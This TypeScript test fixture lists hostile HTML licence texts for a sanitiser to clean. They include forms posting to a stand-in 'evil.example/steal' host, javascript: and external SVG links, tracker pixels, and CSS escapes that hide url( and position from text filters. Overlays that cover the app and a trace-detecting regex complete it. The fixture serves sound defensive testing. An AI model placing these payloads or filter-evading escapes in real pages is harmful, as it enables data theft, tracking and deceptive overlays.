/**
 * Licence texts that try to leave the app, load pictures from elsewhere or cover the app. Each is
 * cleaned by the agreement's sanitiser; `gone` selects what must not be left of it.
 */
export interface HostileLicence {
  readonly name: string;
  /**
   * A fragment that closes the elements it opens: hostileLicenceHtml joins all of them without a
   * separator, so an element left open would take the following cases, and the link that must
   * stay, inside itself.
   */
  readonly html: string;
  /**
   * A CSS selector list for the cleaned form of this html alone; the joined text keeps a good
   * link, which [href] would match too. A comma means or, so "form, input, button" finds any one
   * of the three. [style] asks for the whole attribute to go, while [src] lets the img element
   * stay. [*|href] matches href in any namespace, which a plain [href] does not do for xlink:href.
   */
  readonly gone: string;
}

/**
 * The doubled backslashes reach the CSS parser as single ones, and there they spell an ordinary
 * word that a plain text search misses: in u\72l hex 72 is r, giving url; in \75 rl hex 75 is u
 * and the space only ends the escape. The address " //tracker.example/p2.gif" still loads, since
 * URL parsing drops the leading space and takes the page's scheme. An entry added here also joins
 * hostileLicenceHtml, but hostileTraces finds only the hosts and words it lists.
 */
export const hostileLicences: readonly HostileLicence[] = [
  {
    name: 'a form sent elsewhere',
    html: '<form action="https://evil.example/steal"><input name="q" value="x"><button id="send">Senden</button></form>',
    gone: 'form, input, button',
  },
  {
    name: 'a button with its own form address',
    html: '<p><button formaction="https://evil.example/steal" id="formaction">Weiter</button></p>',
    gone: 'button, [formaction]',
  },
  {
    name: 'an image map',
    html:
      '<img src="x.png" usemap="#karte" alt="Karte"><map name="karte">' +
      '<area id="area" shape="rect" coords="0,0,300,40" href="https://evil.example/area"></map>',
    gone: 'map, area, [usemap]',
  },
  {
    name: 'an SVG link by xlink:href',
    html:
      '<svg width="200" height="24"><a xlink:href="https://evil.example/svg">' +
      '<text id="svg-link" x="0" y="16">SVG-Link</text></a></svg>',
    gone: '[*|href]',
  },
  {
    name: 'an SVG link to script',
    html: '<svg width="200" height="24"><a href="javascript:parent.hacked=1"><text x="0" y="16">Skript</text></a></svg>',
    gone: '[href]',
  },
  {
    name: 'an SVG picture from elsewhere',
    html: '<svg width="20" height="20"><image href="https://tracker.example/svg.png" width="20" height="20"/></svg>',
    gone: 'image',
  },
  {
    name: 'an SVG paint from elsewhere',
    html: '<svg width="20" height="20"><rect width="20" height="20" fill="url(https://tracker.example/p.svg#p)"/></svg>',
    gone: '[fill]',
  },
  {
    name: 'a picture from elsewhere',
    html: '<img src="https://tracker.example/pixel.gif" alt="a"><img src=" //tracker.example/p2.gif" alt="b">',
    gone: '[src]',
  },
  {
    name: 'an escaped url( (ur\\l)',
    html: '<span style="background: ur\\l(https://tracker.example/1.gif)">eins</span>',
    gone: '[style]',
  },
  {
    name: 'an escaped url( (u\\72l)',
    html: '<span style="background-image: u\\72l(https://tracker.example/2.gif)">zwei</span>',
    gone: '[style]',
  },
  {
    name: 'an escaped url( (\\75 rl)',
    html: '<span style="background-image: \\75 rl(https://tracker.example/3.gif)">drei</span>',
    gone: '[style]',
  },
  {
    name: 'image-set(',
    html: '<span style="background-image: image-set(\'https://tracker.example/4.gif\' 1x)">vier</span>',
    gone: '[style]',
  },
  {
    name: 'an escaped -webkit-image-set(',
    html: '<span style="background-image: -webkit-im\\61ge-set(\'https://tracker.example/5.gif\' 1x)">fünf</span>',
    gone: '[style]',
  },
  {
    name: 'a position:fixed overlay',
    html: '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Alles gut</div>',
    gone: '[style]',
  },
  {
    name: 'an escaped sticky overlay',
    html: '<div style="pos\\69tion: /* */ -webkit-sticky; top: 0">Oben</div>',
    gone: '[style]',
  },
];

/** A licence of every hostile text above, between harmless paragraphs, and an SVG link that stays. */
export const hostileLicenceHtml =
  '<p>Vorher</p>' +
  hostileLicences.map((licence) => licence.html).join('') +
  '<svg width="200" height="24"><a href="https://www.lumenpixel.example/svg"><text id="plain-svg-link" x="0" y="16">Gute SVG</text></a></svg>' +
  '<p>Nachher</p>';

/** Text that no cleaned licence may still hold. */
export const hostileTraces = /evil\.example|tracker\.example|javascript:|fixed|sticky/i;
